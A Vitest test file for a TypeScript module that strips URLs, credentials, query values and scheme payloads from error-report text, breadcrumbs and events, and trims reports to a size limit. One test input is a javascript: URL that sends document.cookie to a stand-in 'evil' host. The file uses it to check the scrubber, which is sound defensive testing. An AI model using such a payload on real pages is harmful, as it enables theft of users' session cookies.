import { describe, expect, it } from 'vitest';
import {
  EVENT_LIMIT,
  privateBreadcrumb,
  privateEvent,
  privateText,
  TEXT_LIMIT,
} from './reportPrivacy';

describe('privateText', () => {
  it.each([
    // What a page puts in a link it fails to launch.
    [
      'Could not launch market://details?id=x&email=victim@example.com&token=SECRET1',
      'Could not launch market://details?id=&email=&token=',
    ],
    [
      'HTTPS://User:Pass@Example.COM:8443/Path/A.html?Q=1#Top',
      'HTTPS://Example.COM:8443/Path/A.html?Q=',
    ],
    ['https://user:pass@host/', 'https://host/'],
    ['ftp://u:p@ss@host/x', 'ftp://host/x'],
    ['http://[::1]:8080/a?x=1#f', 'http://[::1]:8080/a?x='],
    ['http://[fe80::1%25eth0]/?k=v', 'http://[fe80::1%25eth0]/?k='],
    ['//user:pass@cdn.example/p?k=v', '//cdn.example/p?k='],
    ['from //user:pass@cdn.example/p?k=v', 'from //cdn.example/p?k='],
    // Relative references.
    [
      '/downloaded_assets/x/results.html?q=my+search&email=a%40b',
      '/downloaded_assets/x/results.html?q=&email=',
    ],
    ['Failed to load results.html?q=secret#list', 'Failed to load results.html?q='],
    ['./index.html#bottom', './index.html'],
    ['/custompage_1717430521_0b7d3e9a14', '/custompage_1717430521_0b7d3e9a14'],
    // The part after these schemes is the reader's own, or whatever the page wrote.
    [
      'Could not launch mailto:reader@mail.example?subject=Hi&body=SECRET',
      'Could not launch mailto:?subject=&body=',
    ],
    ['Could not launch tel:+15550100', 'Could not launch tel:'],
    ['sms:+15550100?body=code%201234', 'sms:?body='],
    ['MAILTO:A@B.EXAMPLE', 'MAILTO:'],
    ['reason:mailto:reader@mail.example', 'reason:mailto:'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
    ['Could not launch data:text/html,<b>hello world SECRET</b>', 'Could not launch data:'],
    ['javascript:fetch("//evil/?"+document.cookie)', 'javascript:'],
    // Only these schemes, not one whose name ends like them.
    ['Could not launch hotel:lobby/map', 'Could not launch hotel:lobby/map'],
    ['metadata:harbor/tides', 'metadata:harbor/tides'],
    // Custom schemes.
    [
      'velkorV3://custompage_1717430521_0b7d3e9a14?from=card#x',
      'velkorV3://custompage_1717430521_0b7d3e9a14?from=',
    ],
    ['intent://scan/#Intent;scheme=zxing;package=com.example;S.token=SECRET;end', 'intent://scan/'],
    ['Could not launch geo:?q=harbor', 'Could not launch geo:?q='],
    ['?q=secret', '?q='],
    // Encoded signs are part of the value they are in; names that are no names are not kept.
    [
      'https://h/p?next=https%3A%2F%2Fevil%2F%3Ftoken%3DSECRET&x=a%26token%3DSECRET%2523',
      'https://h/p?next=&x=',
    ],
    ['https://h/p?e%6Dail=x&victim@example.com&&=v', 'https://h/p?*=&*&&='],
    // A query runs to the end of its line, spaces and all; the next line is read anew.
    [
      'Could not launch market://details?id=x&note=hello world SECRET2',
      'Could not launch market://details?id=&note=',
    ],
    [
      'Failed at results.html?x=1\n    at launch (https://app.example/assets/index-1a2b.js:10:5)',
      'Failed at results.html?x=\n    at launch (https://app.example/assets/index-1a2b.js:10:5)',
    ],
    // A failed launch's URL ends at the first character no address holds, and its text there.
    [
      'Could not launch market://a\nThe reader typed: alice@mail.example, card 4111 1111 1111 1111, password hunter2',
      'Could not launch market://a',
    ],
    [
      'Error: Could not launch market://details?id=x&q=a\tpassword hunter2\n    at launch (x.js:1:2)',
      'Error: Could not launch market://details?id=&q=',
    ],
    ['Could not launch tel:+1555?x=1\r\nhunter2', 'Could not launch tel:?x='],
    ['Could not launch https://u:p@h/p\u00a0hunter2', 'Could not launch https://h/p'],
    ['Could not launch https://h/p\u202ehunter2', 'Could not launch https://h/p'],
    ['Could not launch https://h/p\u200bhunter2', 'Could not launch https://h/p'],
    ['Could not launch https://h/p\u2028hunter2', 'Could not launch https://h/p'],
    ['Could not launch market://a\u0000hunter2', 'Could not launch market://a'],
    ['Could not launch market://a\u0085hunter2', 'Could not launch market://a'],
    ['Could not launch market://a\u007fhunter2', 'Could not launch market://a'],
    [
      'Unhandled: Could not launch mailto:a@b.example hunter2',
      'Unhandled: Could not launch mailto:',
    ],
    ['Could not launch  hunter2', 'Could not launch '],
    ['Could not launch ', 'Could not launch '],
    [
      'from https://a.example/x to https://u:p@b.example/y',
      'from https://a.example/x to https://b.example/y',
    ],
    [`https://h/?a=${'S'.repeat(200)}\nhttps://h/?b=SECRET2`, 'https://h/?a=\nhttps://h/?b='],
    // Sentence punctuation after a URL stays the sentence's.
    ['Could not open https://h/p?x=1.', 'Could not open https://h/p?x=.'],
    ['Open https://h/a#top.', 'Open https://h/a.'],
    ['Did you mean https://h/p?', 'Did you mean https://h/p?'],
    ['Write to mailto:a@b.example.', 'Write to mailto:.'],
    ['(tel:+15550100), or later', '(tel:), or later'],
    ['"https://h/?a=b"', '"https://h/?a="'],
    ['https://h/?a=b.,.,.,', 'https://h/?a='],
    // Text that holds no URL stays as it is.
    ['C# and issue #12: what? 12:30:45', 'C# and issue #12: what? 12:30:45'],
    ['TypeError: x is undefined', 'TypeError: x is undefined'],
    ['body > div#root > button.card', 'body > div#root > button.card'],
    ['', ''],
  ])('%j', (text, expected) => {
    expect(privateText(text)).toBe(expected);
    // Made private again, it stays as it is: a breadcrumb is cleaned when it is recorded
    // and again with the report that carries it.
    expect(privateText(expected)).toBe(expected);
  });

  it('cuts a text to a readable length, never inside a character', () => {
    expect(privateText('x'.repeat(1000))).toBe(`${'x'.repeat(TEXT_LIMIT - 1)}…`);
    expect(privateText('😀'.repeat(200))).toBe(`${'😀'.repeat(149)}…`);
    expect(privateText('y'.repeat(TEXT_LIMIT))).toBe('y'.repeat(TEXT_LIMIT));
    expect(privateText(`${'x'.repeat(TEXT_LIMIT - 2)}😀yy`)).toBe(`${'x'.repeat(TEXT_LIMIT - 2)}…`);
    // Cut right after a URL made private, the text still ends in the ellipsis.
    const url = 'https://h/?a=';
    expect(privateText(`${'y'.repeat(TEXT_LIMIT - url.length)}${url}SECRET\nmore`)).toBe(
      `${'y'.repeat(TEXT_LIMIT - url.length)}${url.slice(0, -1)}…`,
    );
  });

  it('cuts after the URLs are made private, so a long value takes nothing with it', () => {
    const text = `before https://h/?t=${'S'.repeat(1_000_000)}\nafter`;
    expect(privateText(text)).toBe('before https://h/?t=\nafter');
    const launch = `Could not launch market://a?t=${'S'.repeat(1_000_000)}\nhunter2`;
    expect(privateText(launch)).toBe('Could not launch market://a?t=');
    // Text far past the limit is not read at all.
    expect(privateText(`${'z '.repeat(500_000)}https://h/?t=SECRET`)).not.toContain('SECRET');
  });
});

describe('privateBreadcrumb', () => {
  it('makes every text of a breadcrumb private and keeps the rest', () => {
    expect(
      privateBreadcrumb({
        category: 'fetch',
        message: 'GET https://p.example/r.html?q=secret',
        data: { url: 'https://p.example/r.html?q=secret', method: 'GET', status_code: 200 },
        timestamp: 1,
      }),
    ).toEqual({
      category: 'fetch',
      message: 'GET https://p.example/r.html?q=',
      data: { url: 'https://p.example/r.html?q=', method: 'GET', status_code: 200 },
      timestamp: 1,
    });
    expect(
      privateBreadcrumb({ category: 'navigation', data: { from: '/a?x=1', to: '/b#y' } }).data,
    ).toEqual({ from: '/a?x=', to: '/b' });
  });

  it('reads objects of no prototype, keeps other objects as they are, and ends in a cycle', () => {
    const bare = Object.assign(Object.create(null) as object, { url: 'https://h/?t=SECRET' });
    const when = new Date(0);
    const cycle: Record<string, unknown> = { url: 'https://h/?t=SECRET' };
    cycle.self = cycle;
    const crumb = privateBreadcrumb({ data: { bare, when }, cycle });
    expect(crumb.data.bare).toEqual({ url: 'https://h/?t=' });
    expect(crumb.data.when).toBe(when);
    expect((crumb.cycle as { self: { url: string } }).self.url).toBe('https://h/?t=');
  });

  it('reads twelve levels of objects deep, and leaves a deeper one as it is to the SDK', () => {
    const within = (levels: number, leaf: object): object =>
      levels === 0 ? leaf : { data: within(levels - 1, leaf) };
    const reached = (value: unknown, levels: number): unknown =>
      levels === 0 ? value : reached((value as { data: unknown }).data, levels - 1);
    const deepest = privateBreadcrumb(within(11, { url: 'https://h/?t=SECRET' }));
    expect(reached(deepest, 11)).toEqual({ url: 'https://h/?t=' });
    const deeper = { url: 'https://h/?t=SECRET' };
    expect(reached(privateBreadcrumb(within(12, deeper)), 12)).toBe(deeper);
  });
});

describe('privateEvent', () => {
  const LEAK = 'SECRET';
  const url = `https://p.example/r.html?token=${LEAK}#${LEAK}`;

  it('makes every text of the event private, wherever it is, and drops what a request carried', () => {
    const event = privateEvent({
      message: `Could not launch ${url}`,
      exception: {
        values: [
          {
            type: 'Error',
            value: `Could not launch ${url}`,
            stacktrace: { frames: [{ filename: url, function: 'launch', lineno: 3 }] },
          },
        ],
      },
      request: {
        url,
        headers: { Referer: url },
        query_string: `token=${LEAK}`,
        data: `email=${LEAK}`,
        cookies: { id: LEAK },
      },
      breadcrumbs: [{ category: 'navigation', data: { from: url, to: '/b' } }],
      tags: { where: url },
      extra: { activity: `after ${url}`, nested: { list: [url, 5] } },
      contexts: { page: { address: url } },
      user: { id: '48213' },
    });
    expect(JSON.stringify(event)).not.toContain(LEAK);
    expect(event.request).toEqual({
      url: 'https://p.example/r.html?token=',
      headers: { Referer: 'https://p.example/r.html?token=' },
    });
    expect(event.extra).toEqual({
      activity: 'after https://p.example/r.html?token=',
      nested: { list: ['https://p.example/r.html?token=', 5] },
    });
    expect(event.exception.values[0].stacktrace.frames[0]).toEqual({
      filename: 'https://p.example/r.html?token=',
      function: 'launch',
      lineno: 3,
    });
    expect(event.user).toEqual({ id: '48213' });
  });

  it('adds no request to an event that had none', () => {
    expect(privateEvent({ message: 'tap', breadcrumbs: [] })).toEqual({
      message: 'tap',
      breadcrumbs: [],
    });
  });

  const text = (k: number) => `${k} `.padEnd(TEXT_LIMIT, 'x');
  const size = (event: unknown) => new TextEncoder().encode(JSON.stringify(event)).length;

  it('keeps an event of exactly the limit whole', () => {
    const event = {
      breadcrumbs: Array.from({ length: 100 }, (_, k) => ({ message: text(k) })),
      extra: {} as Record<string, string>,
    };
    // Filled up to a few bytes short, then to the byte by the last entry (`,"z":"…"`).
    for (let k = 0; EVENT_LIMIT - size(event) >= 7; k += 1) event.extra[`p${k}`] = 'p'.repeat(100);
    delete event.extra[`p${Object.keys(event.extra).length - 1}`];
    event.extra.z = 'z'.repeat(EVENT_LIMIT - size(event) - 7);
    expect(size(event)).toBe(EVENT_LIMIT);
    expect(privateEvent(structuredClone(event))).toEqual(event);
  });

  it('drops breadcrumbs, oldest first, until the event fits, and keeps its extra data', () => {
    const breadcrumbs = Array.from({ length: 400 }, (_, k) => ({ message: text(k) }));
    const event = privateEvent({ breadcrumbs, extra: { activity: 'tap' } });
    expect(size(event)).toBeLessThanOrEqual(EVENT_LIMIT);
    expect(size(event)).toBeGreaterThan(EVENT_LIMIT - 2 * size(breadcrumbs[0]));
    expect(event.breadcrumbs.at(-1)).toEqual({ message: text(399) });
    expect(event.extra).toEqual({ activity: 'tap' });
  });

  it('counts only what is sent, so the event fits, whatever JSON leaves out or writes as null', () => {
    const extra: Record<string, unknown> = {};
    for (let k = 0; k < 2000; k += 1) extra[`left_out_${k}`] = undefined;
    for (let k = 0; k < 300; k += 1) extra[`t${k}`] = text(k);
    expect(size(privateEvent({ extra }))).toBeLessThanOrEqual(EVENT_LIMIT);
    const breadcrumbs = [
      ...Array<undefined>(3000).fill(undefined),
      ...Array.from({ length: 300 }, (_, k) => ({ message: text(k) })),
    ];
    expect(size(privateEvent({ breadcrumbs }))).toBeLessThanOrEqual(EVENT_LIMIT);
  });

  it('drops extra data, first written first, only until the event fits', () => {
    const event = { extra: {} as Record<string, string>, contexts: { page: { kept: 'yes' } } };
    for (let k = 0; size(event) <= EVENT_LIMIT; k += 1) event.extra[`k${k}`] = text(k);
    const last = Object.keys(event.extra).at(-1)!;
    const fitted = privateEvent(structuredClone(event));
    expect(size(fitted)).toBeLessThanOrEqual(EVENT_LIMIT);
    expect(Object.keys(fitted.extra)).toEqual(Object.keys(event.extra).slice(1));
    expect(fitted.extra[last]).toBe(event.extra[last]);
    expect(fitted.contexts).toEqual(event.contexts);
  });

  it('then drops extra data, then contexts, then stack frames, outermost first', () => {
    const many = (n: number) =>
      Object.fromEntries(Array.from({ length: n }, (_, k) => [`k${k}`, text(k)]));
    const frames = Array.from({ length: 400 }, (_, k) => ({ function: text(k) }));
    const event = privateEvent({
      breadcrumbs: [{ message: 'one' }],
      extra: many(100),
      contexts: many(100),
      exception: { values: [{ value: 'kept', stacktrace: { frames } }] },
    });
    expect(size(event)).toBeLessThanOrEqual(EVENT_LIMIT);
    expect(event.breadcrumbs).toEqual([]);
    expect(event.extra).toEqual({});
    expect(event.contexts).toEqual({});
    expect(event.exception.values[0].value).toBe('kept');
    expect(event.exception.values[0].stacktrace.frames.at(-1)).toEqual({ function: text(399) });
  });
});
